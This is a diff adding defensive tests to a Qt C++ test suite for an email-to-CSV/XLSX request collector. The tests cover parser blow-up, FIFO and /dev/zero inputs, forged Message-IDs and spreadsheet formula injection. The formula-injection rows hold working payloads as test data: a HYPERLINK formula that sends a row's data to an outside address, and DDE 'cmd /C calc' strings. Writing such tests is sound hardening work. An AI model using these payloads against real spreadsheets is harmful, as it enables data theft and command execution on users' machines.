@@ -15,6 +15,11 @@
 #include <QTemporaryDir>
 #include <QTest>
 
+#include <algorithm>
+#ifdef Q_OS_UNIX
+#include <sys/stat.h>
+#endif
+
 using namespace Qt::StringLiterals;
 
 Q_DECLARE_METATYPE(RequestTexts)
@@ -88,6 +93,14 @@ CollectRun runCollect(const QStringList& arguments) {
     return {run.exitCode, QString::fromUtf8(run.err)};
 }
 
+// A request read from `origin` with one field changed.
+CollectedRequest requestWith(QString RequestTexts::*member, const QString& text,
+                             const QString& origin) {
+    CollectedRequest request{{}, u"requests@example.com"_s, {}, filledIn(), origin};
+    request.texts.*member = text;
+    return request;
+}
+
 QJsonObject readTable(const QString& path) {
     const ToolRun reader =
         runTool(python, {QStringLiteral(TEST_SOURCE_DIR "/tools/read_table.py"), path});
@@ -121,8 +134,16 @@ private Q_SLOTS:
     void requestsThatCannotBeRead_data();
     void requestsThatCannotBeRead();
     void mboxMaildirAndFolders();
+    void hostileBodies_data();
+    void hostileBodies();
     void badInputsStillWriteWhatWasRead_data();
     void badInputsStillWriteWhatWasRead();
+    void sharedMessageId_data();
+    void sharedMessageId();
+    void csvCellsNeverStartFormulas_data();
+    void csvCellsNeverStartFormulas();
+    void xlsxCellsHoldNoControlCharacters_data();
+    void xlsxCellsHoldNoControlCharacters();
     void deliveredThroughServerToCsvAndXlsx();
     void usageErrors_data();
     void usageErrors();
@@ -272,6 +293,40 @@ void TestCollect::mboxMaildirAndFolders() {
     QCOMPARE(rows[2].replyAddress, makerAccount); // no Reply-To: the sender
 }
 
+// Spam that starts like a request and then repeats label lines: each line is a place where a
+// field might end, and trying them all grew with the cube of the lines. Such a body is given up
+// within work in proportion to its size; one that can be read still is.
+void TestCollect::hostileBodies_data() {
+    QTest::addColumn<QString>("body");
+    QTest::addColumn<bool>("reads");
+
+    const QString body = composeRequestBody(filledIn());
+    const QString start = body.left(body.indexOf(u"项目时间"_s));
+    QTest::newRow("16000 lines of duration and dosage in turn")
+        << start + u"项目时间\tY\r\n预计用量\tZ\r\n"_s.repeated(8000) << false;
+    QTest::newRow("16000 duration lines") << start + u"项目时间\t1\r\n"_s.repeated(16000) << false;
+
+    RequestTexts echoing = filledIn();
+    echoing.mmo_Brief = u"项目时间\t1个月\r\n预计用量\t2\r\n企业名称\t3"_s.repeated(50);
+    QTest::newRow("a memo holding the lines after it") << composeRequestBody(echoing) << true;
+    RequestTexts pasted = filledIn();
+    pasted.mmo_Brief = body.repeated(3);
+    pasted.mmo_OtherInfo = body.repeated(3);
+    QTest::newRow("requests pasted into both memos") << composeRequestBody(pasted) << true;
+}
+
+void TestCollect::hostileBodies() {
+    QFETCH(QString, body);
+    QFETCH(bool, reads);
+
+    const RequestBodyReading reading = readRequestBody(body);
+    QCOMPARE(bool(reading.texts), reads);
+    if (reads)
+        QCOMPARE(composeRequestBody(*reading.texts), body);
+    else
+        QVERIFY2(reading.problem.contains(u"已放弃读取"_s), qPrintable(reading.problem));
+}
+
 void TestCollect::badInputsStillWriteWhatWasRead_data() {
     QTest::addColumn<QString>("input");
     QTest::addColumn<QString>("problem");
@@ -290,6 +345,24 @@ void TestCollect::badInputsStillWriteWhatWasRead_data() {
     QTest::newRow("empty folder") << path(u"empty-folder"_s) << u"文件夹中没有邮件"_s;
     QTest::newRow("unreadable file") << path(u"unreadable.eml"_s) << u"无法读取"_s;
     QTest::newRow("missing file") << path(u"missing.eml"_s) << u"找不到"_s;
+
+    QByteArray hugeCharset = requestMail(filledIn(), QDateTime::currentDateTime());
+    hugeCharset.replace("charset=", "charset=" + QByteArray(100000, 'x'));
+    QVERIFY(writeFile(path(u"charset.eml"_s), hugeCharset));
+    QTest::newRow("charset name of 100,000 characters") << path(u"charset.eml"_s) << u"无法识别"_s;
+
+    // Opening a FIFO waits for a writer that never comes; /dev/zero never ends.
+#ifdef Q_OS_UNIX
+    QVERIFY(::mkfifo(QFile::encodeName(path(u"pipe.eml"_s)).constData(), 0600) == 0);
+    QVERIFY(QFile::link(path(u"pipe.eml"_s), path(u"pipe-link.eml"_s)));
+    QVERIFY(QFile::link(u"/dev/zero"_s, path(u"zero.eml"_s)));
+    QVERIFY(QDir().mkpath(path(u"pipe-folder"_s)));
+    QVERIFY(QFile::link(path(u"pipe.eml"_s), path(u"pipe-folder/mbox"_s)));
+    QTest::newRow("FIFO") << path(u"pipe.eml"_s) << u"不是普通文件"_s;
+    QTest::newRow("link to a FIFO") << path(u"pipe-link.eml"_s) << u"不是普通文件"_s;
+    QTest::newRow("link to an endless device") << path(u"zero.eml"_s) << u"不是普通文件"_s;
+    QTest::newRow("folder holding a link to a FIFO") << path(u"pipe-folder"_s) << u"不是普通文件"_s;
+#endif
 }
 
 void TestCollect::badInputsStillWriteWhatWasRead() {
@@ -302,13 +375,124 @@ void TestCollect::badInputsStillWriteWhatWasRead() {
 
     const CollectRun run = runCollect({u"--csv"_s, csv, good, input});
     QCOMPARE(run.exitCode, 1);
-    QVERIFY2(run.errorOutput.contains(QDir::toNativeSeparators(input) + u"："_s) &&
-                 run.errorOutput.contains(problem),
+    // The line names the input (or the file in it) and says why, and is of a readable length.
+    const QStringList lines = run.errorOutput.split(u'\n');
+    QVERIFY2(std::any_of(lines.begin(), lines.end(),
+                         [&](const QString& line) {
+                             return line.startsWith(QDir::toNativeSeparators(input)) &&
+                                    line.contains(u"："_s) && line.contains(problem);
+                         }),
              qPrintable(run.errorOutput));
+    for (const QString& line : lines)
+        QVERIFY2(line.size() < 300, qPrintable(line.left(300)));
     QStringList companies;
     for (const QJsonValue& row : readTable(csv).value(u"rows").toArray())
         companies << strings(row).at(10);
     QVERIFY2(companies.contains(filledIn().edt_Company), qPrintable(companies.join(u", "_s)));
+}
+
+// The same mail kept twice makes one row; two mails that share a Message-ID but differ (a
+// forged or reused one) make two, and a warning naming both.
+void TestCollect::sharedMessageId_data() {
+    QTest::addColumn<QString>("secondCompany");
+    QTest::addColumn<int>("rows");
+    QTest::addColumn<int>("warnings");
+
+    QTest::newRow("a copy of the same mail") << filledIn().edt_Company << 1 << 0;
+    QTest::newRow("other content, same Message-ID") << u"冒名公司"_s << 2 << 1;
+}
+
+void TestCollect::sharedMessageId() {
+    QFETCH(QString, secondCompany);
+    QFETCH(int, rows);
+    QFETCH(int, warnings);
+
+    const QDateTime sent(QDate(2024, 5, 14), QTime(10, 30), Qt::UTC);
+    const auto withId = [](QByteArray mail) {
+        const qsizetype start = mail.indexOf("Message-ID: <");
+        const qsizetype end = mail.indexOf('>', start);
+        return mail.replace(start, end + 1 - start, "Message-ID: <same@example.com>");
+    };
+    RequestTexts second = filledIn();
+    second.edt_Company = secondCompany;
+
+    RequestCollector collector;
+    collector.addMessage(withId(requestMail(filledIn(), sent)), u"inbox/first.eml"_s);
+    collector.addMessage(withId(requestMail(second, sent)), u"spam/second.eml"_s);
+    QVERIFY(collector.problems().isEmpty());
+    QCOMPARE(int(collector.rows().size()), rows);
+    QCOMPARE(collector.warnings().size(), warnings);
+    if (warnings > 0) {
+        const QString warning = collector.warnings().first();
+        QVERIFY2(warning.contains(QDir::toNativeSeparators(u"inbox/first.eml"_s)) &&
+                     warning.contains(QDir::toNativeSeparators(u"spam/second.eml"_s)),
+                 qPrintable(warning));
+    }
+}
+
+// A spreadsheet evaluates a CSV cell that starts like a formula; such a cell gets a leading
+// apostrophe, unless it is only digits, spaces and + - ( ) . (phone numbers, counts).
+void TestCollect::csvCellsNeverStartFormulas_data() {
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QString>("cell"); // as Python's csv module reads it back
+
+    const QString hyperlink = u"=HYPERLINK(\"http://example.com/?\"&A2,\"点此\")"_s;
+    const QString command = u"+cmd|' /C calc'!A0"_s;
+    QTest::newRow("link that sends the row away") << hyperlink << u'\'' + hyperlink;
+    QTest::newRow("command") << command << u'\'' + command;
+    QTest::newRow("minus") << u"-2+3+cmd|' /C calc'!A0"_s << u"'-2+3+cmd|' /C calc'!A0"_s;
+    QTest::newRow("at sign") << u"@SUM(1+1)*cmd|' /C calc'!A0"_s
+                             << u"'@SUM(1+1)*cmd|' /C calc'!A0"_s;
+    QTest::newRow("tab") << u"\t=1+1"_s << u"'\t=1+1"_s;
+    QTest::newRow("carriage return") << u"\r=1+1"_s << u"'\r=1+1"_s;
+    QTest::newRow("equals sign alone") << u"="_s << u"'="_s;
+    QTest::newRow("phone number") << u"+86 138 0000 0000"_s << u"+86 138 0000 0000"_s;
+    QTest::newRow("count") << u"-5"_s << u"-5"_s;
+    QTest::newRow("phone number with area code")
+        << u"+86 (010) 5550.100"_s << u"+86 (010) 5550.100"_s;
+    QTest::newRow("sign inside the text") << u"A=1, B=2"_s << u"A=1, B=2"_s;
+    QTest::newRow("empty") << QString() << QString();
+}
+
+void TestCollect::csvCellsNeverStartFormulas() {
+    QFETCH(QString, text);
+    QFETCH(QString, cell);
+
+    const QString csv = path(u"formula.csv"_s);
+    QCOMPARE(writeCsv(csv, {requestWith(&RequestTexts::edt_Company, text, u"a.eml"_s)}), QString());
+    const QJsonArray rows = readTable(csv).value(u"rows").toArray();
+    QCOMPARE(rows.size(), 2);
+    QCOMPARE(strings(rows.at(1)).at(10), cell);
+}
+
+// XML cannot hold most control characters: in the XLSX they become U+FFFD, and the maker is told
+// which mail and which column; a formula stays the text it is (every cell is a text cell).
+void TestCollect::xlsxCellsHoldNoControlCharacters_data() {
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QString>("cell"); // as openpyxl reads it back
+    QTest::addColumn<bool>("told");
+
+    QTest::newRow("NUL") << u"星河\0电子"_s << u"星河\uFFFD电子"_s << true;
+    QTest::newRow("other controls") << u"\x01"
+                                       u"a\x1B"
+                                       u"b\x7F"_s
+                                    << u"\uFFFDa\uFFFDb\x7F"_s << true;
+    QTest::newRow("tab and line break") << u"a\tb\r\nc"_s << u"a\tb\nc"_s << false;
+    QTest::newRow("formula") << u"=1+1"_s << u"=1+1"_s << false;
+}
+
+void TestCollect::xlsxCellsHoldNoControlCharacters() {
+    QFETCH(QString, text);
+    QFETCH(QString, cell);
+    QFETCH(bool, told);
+
+    const QString xlsx = path(u"controls.xlsx"_s);
+    const QString notes =
+        writeXlsx(xlsx, {requestWith(&RequestTexts::edt_Company, text, u"box.mbox（第 2 封）"_s)});
+    QCOMPARE(notes.contains(u"box.mbox（第 2 封）"_s) && notes.contains(u"企业名称"_s), told);
+    const QJsonArray rows = readTable(xlsx).value(u"rows").toArray();
+    QCOMPARE(rows.size(), 2);
+    QCOMPARE(strings(rows.at(1)).at(10), cell);
 }
 
 // A request sent by the program's own delivery to a real SMTP server, kept as .eml by the sink
